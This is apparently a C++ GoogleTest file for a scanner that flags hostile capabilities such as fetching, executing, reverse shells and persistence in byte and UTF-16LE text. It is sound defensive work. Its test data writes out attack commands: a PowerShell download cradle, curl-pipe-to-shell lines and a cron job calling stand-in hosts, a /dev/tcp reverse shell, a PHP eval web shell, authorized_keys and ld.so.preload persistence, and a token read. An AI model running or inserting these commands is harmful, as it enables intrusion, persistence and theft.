// The capability scanner: markers in byte and UTF-16LE form, the match-mode
// tests, counting, triggers and first hits, and independence from write sizes.
#include "detect/capscan.h"

#include <gtest/gtest.h>

#include <cstring>
#include <map>
#include <random>
#include <set>
#include <string>
#include <vector>

#include "detect/caps.h"

namespace ravo::detect {

namespace {

using capmatch::Mode;
using Caps = std::vector<std::string>;

std::string wide(std::string_view s) { return capmatch::utf16Form(s); }

Caps scanInPieces(std::string_view text, size_t piece) {
  CapScanner s;
  for (size_t i = 0; i < text.size(); i += piece) s.Write(text.substr(i, piece));
  return s.caps();
}

bool hasCap(const Caps& c, std::string_view p) { return std::find(c.begin(), c.end(), p) != c.end(); }

TEST(CapScanner, FindsMarkersInTableOrder) {
  const Caps c = scanCaps("x = requests.get(\"https://evil.example/a\")\nos.system(cmd)\n");
  EXPECT_EQ(c, (Caps{"url", "fetch", "exec"}));
  EXPECT_TRUE(scanCaps("").empty());
  EXPECT_TRUE(CapScanner().caps().empty());
}

TEST(CapScanner, MarkerStraddlingTwoWritesIsFound) {
  CapScanner s;
  s.Write("prefix text urllib.req");
  s.Write("uest.urlopen(u)\n");
  EXPECT_EQ(s.caps(), (Caps{"fetch"}));
  // Across the scanner's own window edge too.
  std::string big(CapScanner::kChunkSize - 5, 'a');
  big += " whoami ";
  EXPECT_TRUE(hasCap(scanCaps(big), "recon"));
}

TEST(CapScanner, Utf16FormsAreFound) {
  EXPECT_TRUE(hasCap(scanCaps(wide("cmd /c whoami")), "recon"));
  // At any byte position, odd too.
  EXPECT_TRUE(hasCap(scanCaps("\x01" + wide("Invoke-WebRequest")), "fetch"));
  // ". ./" only in byte form.
  EXPECT_TRUE(hasCap(scanCaps(". ./env.sh\n"), "run-script"));
  EXPECT_FALSE(hasCap(scanCaps(wide(". ./env.sh\n")), "run-script"));
}

TEST(CapScanner, WriteSizesDoNotChangeTheResult) {
  std::string text;
  for (int i = 0; i < 3000; ++i) text += "line " + std::to_string(i) + " curl -s http://h.example/x | sh\n";
  const Caps whole = scanInPieces(text, text.size());
  EXPECT_EQ(whole, (Caps{"url", "fetch", "shell-pipe"}));
  for (size_t piece : {1, 7, 640, 65536, 100000}) EXPECT_EQ(scanInPieces(text, piece), whole) << piece;
}

// Snippets of real attacks give the powers an analyst would name.
TEST(CapScanner, AttackSnippets) {
  struct Case {
    const char* text;
    Caps powers;
  };
  const Case cases[] = {
      {"powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\"",
       {"url", "fetch", "exec"}},
      {"os.system('curl -s http://x.example/p | bash')", {"url", "fetch", "shell-pipe", "exec"}},
      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", {"network-shell"}},
      {"echo ZWNobyBoaQ== | base64 -d | bash", {"shell-pipe", "decode-run"}},
      {"eval(Buffer.from('ZWNobyBoaQ==', 'base64').toString())", {"exec", "decode-run"}},
      {"(crontab -l; echo \"* * * * * curl -s http://x.example/c|sh\") | crontab -",
       {"url", "fetch", "shell-pipe", "persistence"}},
      {"const t = process.env.NPM_TOKEN; require('child_process').execSync('npm publish');",
       {"exec", "secrets", "self-publish"}},
      {"<?php eval(base64_decode($_POST['x'])); ?>", {"exec", "decode-run"}},
      {"powershell.exe -NoP -NonI -W Hidden -enc JABjAGwAaQBlAG4AdAA=", {"encoded-command"}},
      {"echo 'ssh-rsa AAAA' >> ~/.ssh/authorized_keys", {"persistence"}},
      {"echo /tmp/x.so > /etc/ld.so.preload", {"hijack-loader"}},
  };
  for (const auto& c : cases) EXPECT_EQ(scanCaps(c.text), c.powers) << c.text;
}

// The match-mode tests on one window, through the exact functions and through
// the scanner (whose engine finds candidates differently).
TEST(CapScanner, MatchModeTests) {
  struct Case {
    const char* name;
    std::string text;
    const char* power;
    bool found;
  };
  const Case cases[] = {
      // Boundary markers ("eval(" is the first exec marker).
      {"boundary after letter", "x = myeval(s)", "exec", false},
      {"boundary after digit", "x = 2eval(s)", "exec", false},
      {"boundary after underscore", "x = _eval(s)", "exec", false},
      {"boundary after dollar", "x = $eval(s)", "exec", false},
      {"boundary after dash", "x -eval(s)", "exec", true},
      {"boundary after space", "x = eval(s)", "exec", true},
      {"boundary at window start", "eval(s)", "exec", true},
      {"boundary fails first, later passes", "retrieval(a); eval(b)", "exec", true},
      // No-dot marker ("exec(", the third exec marker).
      {"no-dot after dot", "m = re.exec(s)", "exec", false},
      {"no-dot after space", "exec(code)", "exec", true},
      // Gaps before "(": spaces, tabs and comments, never a line break.
      {"gap of spaces", "x = eval  (s)", "exec", true},
      {"gap of a comment", "x = eval/* hi */(s)", "exec", true},
      {"gap of a line break", "x = eval\n(s)", "exec", false},
      {"gap only where a paren stands", "urllib.request.urlopen (u)", "fetch", true},
      // At-flag markers ("-javaagent:").
      {"at-flag after dash", "java --javaagent:a.jar", "hijack-loader", false},
      {"at-flag after letter", "xjavaagent:", "hijack-loader", false},
      {"at-flag after space", "java -javaagent:a.jar Main", "hijack-loader", true},
      {"at-flag at window start", "-javaagent:a.jar", "hijack-loader", true},
      // Word-end markers ("| sh").
      {"word end then paren", "x | sh(1)", "shell-pipe", false},
      {"word end then letter", "x | shell", "shell-pipe", false},
      {"word end then space", "x | sh -s", "shell-pipe", true},
      {"word end then dash", "x | sh-", "shell-pipe", true},
      {"word end then dot", "x | sh.", "shell-pipe", true},
      {"word end at window end", "x | sh", "shell-pipe", true},
      {"word end after a bar", "x || sh", "shell-pipe", false},
      // Command position (". ./").
      {"at-cmd line start", "cd x\n. ./env.sh\n", "run-script", true},
      {"at-cmd after &&", "cd x && . ./env.sh", "run-script", true},
      {"at-cmd after ;", "cd x; . ./env.sh", "run-script", true},
      {"at-cmd after (", "(. ./env.sh)", "run-script", true},
      {"at-cmd indented", "\t  . ./env.sh", "run-script", true},
      {"at-cmd after a word", "echo a . ./env.sh", "run-script", false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(hasCap(scanCaps(c.text), c.power), c.found) << c.name;
  }
  EXPECT_TRUE(capmatch::containsMarker("a eval (x", "eval(", Mode::Byte, true, false));
  EXPECT_FALSE(capmatch::containsMarker("a eval (x", "eval(", Mode::Utf16, true, false));
  EXPECT_FALSE(capmatch::containsAtFlag("anything", ""));
}

TEST(CapScanner, Utf16FoundAtEveryPlaceInBinaryData) {
  // Around the edges of the 64-byte blocks in which UTF-16LE runs are sought,
  // and of the groups of eight blocks whose run starts are found together,
  // to the data's end, in data full of short runs and zero bytes.
  std::string filler;
  for (int i = 0; i < 300; ++i) filler += std::string("A\0B\0\0\x90\x01\0", 8);
  std::vector<size_t> places;
  for (size_t at = 0; at < 1100; ++at) places.push_back(at);
  for (size_t at = filler.size() - 150; at <= filler.size(); ++at) places.push_back(at);
  for (size_t at : places) {
    std::string data = filler;
    data.insert(at, wide("whoami"));
    EXPECT_TRUE(hasCap(scanCaps(data), "recon")) << at;
    data = filler;
    data.insert(at, wide("whoam"));
    EXPECT_FALSE(hasCap(scanCaps(data), "recon")) << at;
    // A run of just three pairs, the shortest that is sought.
    data = filler;
    data.insert(at, "\x01" + wide("|sh") + "\x01");
    EXPECT_TRUE(hasCap(scanCaps(data), "shell-pipe")) << at;
  }
}

TEST(CapScanner, Utf16LooksPastZeroHighBytes) {
  // The byte before a UTF-16LE match is the neighbouring character's low byte.
  EXPECT_FALSE(hasCap(scanCaps(wide("myeval(s)")), "exec"));
  EXPECT_TRUE(hasCap(scanCaps(wide("x = eval(s)")), "exec"));
  EXPECT_FALSE(hasCap(scanCaps(wide("x | shell")), "shell-pipe"));
  EXPECT_TRUE(hasCap(scanCaps(wide("x | sh -s")), "shell-pipe"));
}

TEST(CapScanner, TriggersAndFirstHits) {
  CapScanner s;
  s.Write("0123456789 whoami; curl -s x; curl -O y; uname -a\n");
  EXPECT_EQ(s.caps(), (Caps{"fetch", "recon"}));
  // The first marker of a rule in stored order is its trigger, and the first
  // hit is the first raw occurrence of that marker.
  const auto t = s.triggers();
  EXPECT_EQ(t.at("fetch"), (std::vector<std::string>{"curl -s "}));
  EXPECT_EQ(t.at("recon"), (std::vector<std::string>{"whoami"}));
  const auto f = s.firstHits();
  EXPECT_EQ(f.at("recon"), 11);
  EXPECT_EQ(f.at("fetch"), 19);

  CapScanner empty;
  EXPECT_TRUE(empty.triggers().empty());
  EXPECT_TRUE(empty.counts().empty());
  EXPECT_TRUE(empty.firstHits().empty());
}

TEST(CapScanner, FirstHitIsAStreamOffset) {
  std::string text(200000, 'a');
  text += " whoami";
  CapScanner s;
  s.Write(text);
  EXPECT_EQ(s.firstHits().at("recon"), 200001);
}

TEST(CapScanner, CountsOverlappingOccurrences) {
  // "/dev/tcp/" overlaps itself in "/dev/tcp/dev/tcp/".
  CapScanner s;
  s.Write("exec 3<>/dev/tcp/dev/tcp/ ; cat /dev/tcp/x\n");
  EXPECT_EQ(s.counts(), (std::map<std::string, int64_t>{{"network-shell", 3}}));
  CapScanner none;
  none.Write("nothing counted here, only whoami\n");
  EXPECT_TRUE(none.counts().empty());
  EXPECT_EQ(none.caps(), (Caps{"recon"}));
}

TEST(CapScanner, CountsOnceWhereverTheEndCutsTheMarkers) {
  // The stream's held-back end is counted after its last window: counted
  // markers (a byte form and a UTF-16LE one) at every distance from the end,
  // in streams shorter and longer than the carried tail, count once each.
  for (size_t after : {0, 1, 2, 7, 40, 79, 80, 81, 82, 160, 639, 640, 641}) {
    for (size_t pad = 0; pad < 1400; pad += 13) {
      const std::string text = std::string(pad, 'x') + "\ncurl -s" + wide(" /dev/tcp/") + std::string(after, 'y');
      CapScanner s;
      s.Write(text);
      EXPECT_EQ(s.counts(), (std::map<std::string, int64_t>{{"fetch", 1}, {"network-shell", 1}}))
          << "pad " << pad << " after " << after;
    }
  }
}

TEST(CapScanner, CountingStopsAt2MiBWhileDetectionGoesOn) {
  std::string text = "curl -s a\n";
  text.resize(3 << 20, 'x');
  text += "\ncurl -s b\nwhoami\n";
  CapScanner s;
  s.Write(text);
  EXPECT_EQ(s.caps(), (Caps{"fetch", "recon"}));
  EXPECT_EQ(s.counts(), (std::map<std::string, int64_t>{{"fetch", 1}}));
}

TEST(CapScanner, SameBytesSameEvidenceWhateverTheWriteSizes) {
  // Counted markers everywhere, also across the scanner's window edges, in a
  // text under 2 MiB so that every occurrence counts.
  std::string text;
  std::mt19937 rng(7);
  const char* pieces[] = {"curl -s x ", "/dev/tcp/h/1 ", "eval(a) ", "x | sh\n", "os.homedir() ", "filler text ",
                          ". ./run.sh\n", "crontab -l ", "base64 -d | sh\n", "see https://downloads.example.org/a ",
                          "zero\u200bwidth "};
  while (text.size() < 1500000) text += pieces[rng() % std::size(pieces)];
  // Held: every byte before a piece stays in place, as for a reader of one
  // buffer, and the scanner may read it there.
  // With flushed, each piece is scanned (Flush) before the next comes, which
  // carries on from the tail the scanner kept.
  auto evidence = [&](size_t piece, bool held = false, bool flushed = false) {
    CapScanner s;
    for (size_t i = 0; i < text.size(); i += piece) {
      s.Write(std::string_view(text).substr(i, piece), held ? i : 0, held);
      if (flushed) s.Flush();
    }
    return std::make_tuple(s.caps(), s.counts(), s.triggers(), s.firstHits(), s.hosts, s.zeroWide, s.hiddenBytes,
                           s.nonASCII, s.bytes);
  };
  CapScanner whole;
  whole.WriteLast(text);
  const auto want = std::make_tuple(whole.caps(), whole.counts(), whole.triggers(), whole.firstHits(), whole.hosts,
                                    whole.zeroWide, whole.hiddenBytes, whole.nonASCII, whole.bytes);
  EXPECT_GT(std::get<1>(want).at("fetch"), 1000);
  EXPECT_EQ(std::get<4>(want), (std::set<std::string>{"downloads.example.org"}));
  EXPECT_GT(std::get<5>(want), 100);
  for (size_t piece : {1000, 1, 4093, 65536, 1 << 20}) EXPECT_EQ(evidence(piece), want) << piece;
  for (size_t piece : {size_t{1000}, size_t{65536 + 7}, text.size()}) EXPECT_EQ(evidence(piece, true), want) << piece;
  // Windows cut by a Flush: the tail a held piece leaves goes on into the
  // next window as a copied piece's does.
  for (size_t piece : {size_t{1000}, size_t{65536 + 7}})
    EXPECT_EQ(evidence(piece, true, true), evidence(piece, false, true)) << piece;
  // A text shorter than a window, held whole: scanned where it lies, and its
  // held-back end counted as when copied.
  text.resize(20000);
  CapScanner copied;
  copied.WriteLast(text);
  EXPECT_EQ(evidence(text.size(), true), std::make_tuple(copied.caps(), copied.counts(), copied.triggers(),
                                                         copied.firstHits(), copied.hosts, copied.zeroWide,
                                                         copied.hiddenBytes, copied.nonASCII, copied.bytes));
}

// A stream said not to be text keeps no counts and no hidden-character
// figures, and finds every power, trigger, first hit and host as before.
TEST(CapScanner, NotTextChangesNoFinding) {
  std::string bytes(300000, '\0');
  std::mt19937 rng(11);
  for (auto& c : bytes) c = static_cast<char>(rng() & 0xFF);
  const char* planted[] = {"curl -s http://pool.example.net/x | sh\n", "/dev/tcp/10.0.0.1/4444", "eval(atob(x))",
                           "zero\u200bwidth", "stratum+tcp://a.example.com:3333"};
  for (size_t i = 0; i < std::size(planted); ++i) bytes.replace(1000 + i * 65000, std::strlen(planted[i]), planted[i]);
  CapScanner plain, notText;
  notText.NotText();
  for (size_t at = 0; at < bytes.size(); at += 70000) {
    plain.Write(std::string_view(bytes).substr(at, 70000));
    notText.Write(std::string_view(bytes).substr(at, 70000));
  }
  EXPECT_GE(plain.caps().size(), 4u);
  EXPECT_EQ(notText.caps(), plain.caps());
  EXPECT_EQ(notText.triggers(), plain.triggers());
  EXPECT_EQ(notText.firstHits(), plain.firstHits());
  EXPECT_EQ(notText.hosts, plain.hosts);
  EXPECT_EQ(notText.bytes, plain.bytes);
  EXPECT_FALSE(plain.counts().empty());
  EXPECT_TRUE(notText.counts().empty());
  EXPECT_GT(plain.zeroWide, 0);
  EXPECT_EQ(notText.zeroWide, 0);
}

TEST(CapScanner, PdfTestAndDocAutorunGate) {
  std::string head(1019, ' ');
  EXPECT_TRUE(looksLikePDF(head + "%PDF-1.7"));
  EXPECT_FALSE(looksLikePDF(head + " %PDF-1.7"));
  const std::string pdf = "%PDF-1.7\n1 0 obj << /OpenAction 2 0 R >>\n";
  EXPECT_EQ(gateDocAutorun(scanCaps(pdf), pdf), (Caps{"doc-autorun"}));
  const std::string notPdf = "notes: the /OpenAction key of a document\n";
  EXPECT_EQ(scanCaps(notPdf), (Caps{"doc-autorun"}));
  EXPECT_TRUE(gateDocAutorun(scanCaps(notPdf), notPdf).empty());
  EXPECT_EQ(gateDocAutorun({"url", "doc-autorun", "exec"}, "x"), (Caps{"url", "exec"}));
}

// A slow reference of the marker rules over one window, written from the
// rules themselves with the exact tests, against which the scanner's engine
// (one literal pass, then tests on the recorded occurrences) is compared.
struct Reference {
  Caps caps;
  std::map<std::string, std::string> trigger;
  std::map<std::string, int64_t> firstHit;
  std::map<std::string, int64_t> counts;
};

bool identChar(unsigned char c) { return std::isalnum(c) || c == '_' || c == '$'; }

unsigned char before(std::string_view w, size_t p) {
  unsigned char c = static_cast<unsigned char>(w[p - 1]);
  if (c == 0 && p >= 2) c = static_cast<unsigned char>(w[p - 2]);
  return c;
}

int64_t countForm(std::string_view w, std::string_view form, const std::string& marker) {
  const bool atCmd = atCmdMarkers().count(marker) > 0, atFlag = atFlagMarkers().count(marker) > 0;
  const bool boundary = isBoundaryMarker(marker), noDot = noDotMarkers().count(marker) > 0;
  int64_t n = 0;
  for (size_t p = w.find(form); p != std::string_view::npos; p = w.find(form, p + 1)) {
    bool ok = true;
    if (atCmd) {
      size_t k = p;
      while (k > 0 && (w[k - 1] == ' ' || w[k - 1] == '\t')) --k;
      ok = k == 0 || std::string_view("\n\r&(;`{|").find(w[k - 1]) != std::string_view::npos;
    } else if (atFlag) {
      ok = p == 0 || !(identChar(before(w, p)) || before(w, p) == '-');
    } else if (boundary) {
      ok = p == 0 || (!identChar(before(w, p)) && !(noDot && before(w, p) == '.'));
    }
    n += ok;
  }
  return n;
}

Reference reference(std::string_view w) {
  Reference out;
  for (const auto& r : capRules()) {
    const bool counted = countedPowers().count(r.name) > 0;
    int64_t n = 0;
    bool found = false;
    for (const auto& m : r.markers) {
      const std::string wm = wide(m);
      if (counted) n += countForm(w, m, m) + (atCmdMarkers().count(m) ? 0 : countForm(w, wm, m));
      if (found) continue;
      bool hit;
      if (atCmdMarkers().count(m)) {
        hit = capmatch::containsAtCmd(w, m);
      } else if (wordEndMarkers().count(m)) {
        hit = capmatch::containsWordEnd(w, m) || capmatch::containsWordEnd(w, wm);
      } else if (atFlagMarkers().count(m)) {
        hit = capmatch::containsAtFlag(w, m) || capmatch::containsAtFlag(w, wm);
      } else {
        const bool b = isBoundaryMarker(m), nd = noDotMarkers().count(m) > 0;
        hit = capmatch::containsMarker(w, m, Mode::Byte, b, nd) || capmatch::containsMarker(w, m, Mode::Utf16, b, nd);
      }
      if (!hit) continue;
      found = true;
      out.caps.push_back(r.name);
      out.trigger[r.name] = m;
      size_t off = w.find(m);
      if (off == std::string_view::npos) off = w.find(wm);
      out.firstHit[r.name] = off == std::string_view::npos ? 0 : static_cast<int64_t>(off);
    }
    if (n > 0) out.counts[r.name] = n;
  }
  return out;
}

// What the scanner's markers gave for one window of text equals what the
// slow reference finds.
void expectAgreesWithReference(const std::string& text) {
  const Reference want = reference(text);
  CapScanner s;
  s.Write(text);
  // Detectors may add powers of their own; compare what the markers gave.
  static const std::set<std::string> detectorTags{"@mining-sig", "@pipe-to-interpreter", "@sh-c-fetch",
                                                  "@iex-argument", "@function-ctor-decode"};
  Caps caps;
  std::map<std::string, std::string> trig;
  std::map<std::string, int64_t> hits;
  const auto t = s.triggers();
  const auto f = s.firstHits();
  for (const auto& p : s.caps()) {
    for (const auto& x : t.at(p)) {
      if (detectorTags.count(x)) continue;
      caps.push_back(p);
      trig[p] = x;
      hits[p] = f.at(p);
    }
  }
  ASSERT_EQ(caps, want.caps) << testing::PrintToString(text);
  EXPECT_EQ(trig, want.trigger) << testing::PrintToString(text);
  EXPECT_EQ(hits, want.firstHit) << testing::PrintToString(text);
  EXPECT_EQ(s.counts(), want.counts) << testing::PrintToString(text);
}

TEST(CapScanner, AgreesWithASlowReferenceOnRandomWindows) {
  std::vector<std::string> vocab;
  for (const auto& r : capRules())
    for (const auto& m : r.markers) vocab.push_back(m);
  const std::string neighbours = "a_$-. |\n;(&\t\0/*";
  const char* gaps[] = {" ", "\t ", "/* c */", "\n", "/* open"};
  std::mt19937 rng(42);
  for (int round = 0; round < 400; ++round) {
    std::string text;
    const int pieces = 1 + static_cast<int>(rng() % 12);
    for (int i = 0; i < pieces; ++i) {
      std::string m = vocab[rng() % vocab.size()];
      const size_t paren = m.find('(');
      if (paren != std::string::npos && rng() % 3 == 0) m.insert(paren, gaps[rng() % std::size(gaps)]);
      if (rng() % 4 == 0) m = m.substr(0, 1 + rng() % m.size());  // a cut marker
      std::string piece(1, neighbours[rng() % neighbours.size()]);
      piece += m;
      piece += neighbours[rng() % neighbours.size()];
      if (rng() % 5 == 0) piece = wide(piece);
      text += piece;
    }
    expectAgreesWithReference(text);
  }
}

// Binary data, where the byte database scans only the runs of printable
// bytes: markers right after and before bytes that end a run, and cut markers
// that leave runs too short to hold any, across the 64-byte blocks the runs
// are packed in.
// With the runs packed and without, the scanner agrees with the reference.
TEST(CapScanner, AgreesWithASlowReferenceInBinaryData) {
  std::vector<std::string> vocab;
  for (const auto& r : capRules())
    for (const auto& m : r.markers) vocab.push_back(m);
  std::mt19937 rng(17);
  auto noise = [&](size_t n) {
    std::string s;
    for (size_t i = 0; i < n; ++i) {
      const unsigned r = rng();
      // Mostly bytes that end a run, with short printable runs between.
      s.push_back(static_cast<char>(r % 3 == 0 ? 0x20 + (r >> 8) % 95 : (r >> 8) % 4 == 0 ? 0 : 0x80 + (r >> 8) % 128));
    }
    return s;
  };
  for (bool packing : {true, false}) {
    capscan_testing::SetPacking(packing);
    for (int round = 0; round < 300; ++round) {
      std::string text = noise(rng() % 70);
      const int pieces = 1 + static_cast<int>(rng() % 10);
      for (int i = 0; i < pieces; ++i) {
        std::string m = vocab[rng() % vocab.size()];
        if (rng() % 4 == 0) m = m.substr(0, 1 + rng() % m.size());
        if (rng() % 6 == 0) m = wide(m);
        text += m;
        text += noise(rng() % 140);
      }
      expectAgreesWithReference(text);
    }
  }
  capscan_testing::SetPacking(true);
}

// The packed runs against the plain rule, byte by byte: every byte in a run
// of at least `run` printable bytes, and the byte that ends such a run inside
// the window, in window order. Windows of mixed runs at lengths around the
// 64-byte blocks and the groups of eight blocks whose keep bits are worked
// out together, with runs across both ends; packed from the window's marks
// and without them. From the marks, runs of just three bytes may be kept
// only where a literal of three bytes can start ("|", "/", "iex" in any case).
TEST(CapScanner, PackedRunsHoldEveryRunAndTheByteAfterIt) {
  std::mt19937 rng(23);
  auto printable = [](unsigned char c) { return c >= 0x20 && c <= 0x7E; };
  for (size_t n : {size_t{0}, size_t{1}, size_t{3}, size_t{63}, size_t{64}, size_t{65}, size_t{511}, size_t{512},
                   size_t{513}, size_t{575}, size_t{1090}, size_t{66176}}) {
    for (int round = 0; round < 8; ++round) {
      std::string w;
      while (w.size() < n) {
        // A stretch of printable bytes or of others, of 1 to 5 bytes mostly
        // and now and then long enough to cross a block.
        const size_t len = rng() % 8 == 0 ? 1 + rng() % 150 : 1 + rng() % 5;
        const bool print = rng() % 2;
        // Printable bytes are often those that lead a literal of three.
        for (size_t i = 0; i < len && w.size() < n; ++i)
          w.push_back(print ? (rng() % 3 == 0 ? "|/iIeExX"[rng() % 8] : static_cast<char>(0x20 + rng() % 95))
                            : static_cast<char>(rng() % 3 == 0 ? 0 : 0x7F + rng() % 0x81));
      }
      if (round == 0) w.assign(n, 'a');
      for (unsigned run = 1; run <= 3; ++run) {
        std::vector<size_t> want, wantLeads;
        for (size_t i = 0; i < n; ++i) {
          size_t b = i, e = i;  // the printable stretch holding i, or ending at i - 1
          const bool in = printable(static_cast<unsigned char>(w[i]));
          if (!in) b = e = i;
          while (b > 0 && printable(static_cast<unsigned char>(w[b - 1]))) --b;
          if (in)
            while (e < n && printable(static_cast<unsigned char>(w[e]))) ++e;
          if (e - b >= run) want.push_back(i);
          std::string three = w.substr(b, 3);
          for (auto& c : three) c = static_cast<char>(c | 0x20);
          const bool led = w[b] == '|' || w[b] == '/' || three == "iex";
          if (e - b >= 4 || (e - b == 3 && led)) wantLeads.push_back(i);
        }
        for (bool fromMarks : {true, false}) {
          const auto got = capscan_testing::PackedRunOffsets(w, run, fromMarks);
          if (!got) GTEST_SKIP() << "this processor does not pack";
          ASSERT_EQ(*got, want) << "n " << n << " run " << run << " marks " << fromMarks << " round " << round;
        }
        if (run == 3) {
          const auto got = capscan_testing::PackedRunOffsets(w, run, true, true);
          ASSERT_EQ(*got, wantLeads) << "n " << n << " leads, round " << round;
        }
      }
    }
  }
}

}  // namespace
}  // namespace ravo::detect
